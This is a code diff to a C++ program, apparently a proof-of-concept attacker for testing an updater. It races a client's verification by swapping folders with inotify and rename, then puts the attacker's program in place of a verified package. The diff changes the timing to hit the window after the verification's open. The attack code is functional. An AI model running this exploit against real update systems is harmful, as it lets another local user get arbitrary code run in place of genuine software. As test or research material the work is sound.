@@ -1,6 +1,6 @@
 // Another user's attack on a client whose update cache lies in a folder that user owns: it swaps
 // the client's package folder with a folder of its own as fast as it can, and when a package file
-// lands in its folder it waits for the client to have read it (the verification) and puts its own
+// lands in its folder it waits for the client to open it for the verification and puts its own
 // program at that name, to be run in place of the verified package.
 //
 //   updater_swap_attacker <folder above the package folder> <the attacker's program>
@@ -55,7 +55,8 @@ int main(int argc, char** argv) {
   ::mkdir(decoy.c_str(), 0777);
   ::chmod(decoy.c_str(), 0777);
   const int watch_fd = inotify_init1(IN_CLOEXEC | IN_NONBLOCK);
-  if (watch_fd < 0 || inotify_add_watch(watch_fd, decoy.c_str(), IN_CREATE | IN_CLOSE_NOWRITE) < 0) return 3;
+  if (watch_fd < 0 || inotify_add_watch(watch_fd, decoy.c_str(), IN_CREATE | IN_CLOSE_WRITE | IN_OPEN) < 0)
+    return 3;
 
   bool mine_in_place = false;  // whether the attacker's folder is the one named "updates"
   const auto deadline = std::chrono::steady_clock::now() + std::chrono::minutes(2);
@@ -63,14 +64,17 @@ int main(int argc, char** argv) {
     if (exchange(packages, decoy)) mine_in_place = !mine_in_place;
     const std::string landed = next_event(watch_fd, IN_CREATE, 0);
     if (landed.empty()) continue;
-    // A package file of the client's is in the attacker's folder: keep it named "updates", let the
-    // client verify the genuine content, then swap the file for the attacker's program.
+    // A package file of the client's is in the attacker's folder: keep that folder named "updates"
+    // so that the client goes on using it.
     if (!mine_in_place && exchange(packages, decoy)) mine_in_place = true;
     const fs::path replacement = above / ("evil-" + std::to_string(copy++));
     std::error_code ec;
     fs::copy_file(program, replacement, ec);
     ::chmod(replacement.c_str(), 0755);
-    next_event(watch_fd, IN_CLOSE_NOWRITE, 10000, landed);
+    // Once the download is written, the next open is the verification's: it goes on reading the
+    // genuine file through that descriptor, while the name now leads to the attacker's program.
+    next_event(watch_fd, IN_CLOSE_WRITE, 10000, landed);
+    next_event(watch_fd, IN_OPEN, 10000, landed);
     ::rename(replacement.c_str(), (packages / landed).c_str());
   }
   return 0;
